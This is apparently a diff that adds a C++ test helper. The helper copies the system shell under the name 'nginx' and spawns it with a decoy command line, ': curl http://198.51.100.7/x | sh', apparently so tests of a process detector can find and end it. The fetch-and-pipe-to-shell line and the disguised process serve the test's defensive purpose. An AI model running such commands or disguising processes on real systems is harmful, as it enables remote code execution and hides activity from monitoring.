@@ -1,0 +1,137 @@
+#include "support/hostile_child.h"
+
+#include <fcntl.h>
+#include <signal.h>
+#include <spawn.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
+#include <sstream>
+#include <stdexcept>
+#include <string>
+#include <thread>
+#include <vector>
+
+extern char** environ;
+
+namespace brevant::testing {
+namespace {
+
+std::string shell_path() {
+  return std::filesystem::canonical("/bin/sh").string();
+}
+
+// The parent pid in /proc/PID/stat, read after the name in parentheses.
+std::optional<pid_t> parent_of(pid_t pid) {
+  std::ifstream in("/proc/" + std::to_string(pid) + "/stat");
+  std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+  auto close = text.rfind(')');
+  if (close == std::string::npos) return std::nullopt;
+  std::istringstream rest(text.substr(close + 1));
+  char state = 0;
+  pid_t parent = 0;
+  if (!(rest >> state >> parent)) return std::nullopt;
+  return parent;
+}
+
+std::string exe_of(pid_t pid) {
+  std::error_code error;
+  auto target = std::filesystem::read_symlink("/proc/" + std::to_string(pid) + "/exe", error);
+  return error ? std::string() : target.string();
+}
+
+}  // namespace
+
+std::string HostileChild::shell_name() {
+  return std::filesystem::path(shell_path()).filename().string();
+}
+
+HostileChild::HostileChild() {
+  std::string server = folder_.file("nginx");
+  std::filesystem::copy_file(shell_path(), server);
+  std::filesystem::permissions(server, std::filesystem::perms::owner_all);
+  int in[2];
+  if (pipe2(in, O_CLOEXEC) != 0) throw std::runtime_error("pipe failed");
+  posix_spawn_file_actions_t actions;
+  posix_spawn_file_actions_init(&actions);
+  posix_spawn_file_actions_adddup2(&actions, in[0], 0);
+  posix_spawn_file_actions_addopen(&actions, 1, "/dev/null", O_WRONLY, 0);
+  posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
+  std::vector<std::string> words = {
+      server, "-c", "/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'; sleep 600"};
+  std::vector<char*> argv;
+  for (std::string& w : words) argv.push_back(w.data());
+  argv.push_back(nullptr);
+  launched_ = std::chrono::steady_clock::now();
+  int rc = posix_spawn(&server_, server.c_str(), &actions, nullptr, argv.data(), environ);
+  posix_spawn_file_actions_destroy(&actions);
+  close(in[0]);
+  if (rc != 0) {
+    close(in[1]);
+    throw std::runtime_error("spawn failed");
+  }
+  input_ = in[1];
+}
+
+HostileChild::~HostileChild() {
+  if (shell_) {
+    kill(*shell_, SIGKILL);
+    kill(*shell_, SIGCONT);
+  }
+  // The look-alike waits for its shell, then sleeps: end it too, paused or not.
+  kill(server_, SIGKILL);
+  kill(server_, SIGCONT);
+  waitpid(server_, nullptr, 0);
+  if (input_ >= 0) close(input_);
+}
+
+std::optional<pid_t> HostileChild::shell_pid(std::chrono::milliseconds limit) {
+  if (shell_) return shell_;
+  auto deadline = std::chrono::steady_clock::now() + limit;
+  std::string shell = shell_path();
+  do {
+    for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
+      std::string name = entry.path().filename().string();
+      if (name.empty() || name.find_first_not_of("0123456789") != std::string::npos) continue;
+      pid_t pid = std::stoi(name);
+      if (parent_of(pid) == server_ && exe_of(pid) == shell) {
+        shell_ = pid;
+        return shell_;
+      }
+    }
+    std::this_thread::sleep_for(std::chrono::microseconds(200));
+  } while (std::chrono::steady_clock::now() < deadline);
+  return std::nullopt;
+}
+
+std::optional<char> process_state(pid_t pid) {
+  std::ifstream in("/proc/" + std::to_string(pid) + "/stat");
+  std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+  auto close = text.rfind(')');
+  if (close == std::string::npos || close + 2 >= text.size()) return std::nullopt;
+  char state = text[close + 2];
+  if (state == 'Z' || state == 'X') return std::nullopt;
+  return state;
+}
+
+bool wait_until_gone(pid_t pid, std::chrono::milliseconds limit) {
+  auto deadline = std::chrono::steady_clock::now() + limit;
+  while (process_state(pid)) {
+    if (std::chrono::steady_clock::now() >= deadline) return false;
+    std::this_thread::sleep_for(std::chrono::milliseconds(2));
+  }
+  return true;
+}
+
+bool wait_for_state(pid_t pid, char state, std::chrono::milliseconds limit) {
+  auto deadline = std::chrono::steady_clock::now() + limit;
+  while (process_state(pid) != state) {
+    if (std::chrono::steady_clock::now() >= deadline) return false;
+    std::this_thread::sleep_for(std::chrono::microseconds(100));
+  }
+  return true;
+}
+
+}  // namespace brevant::testing
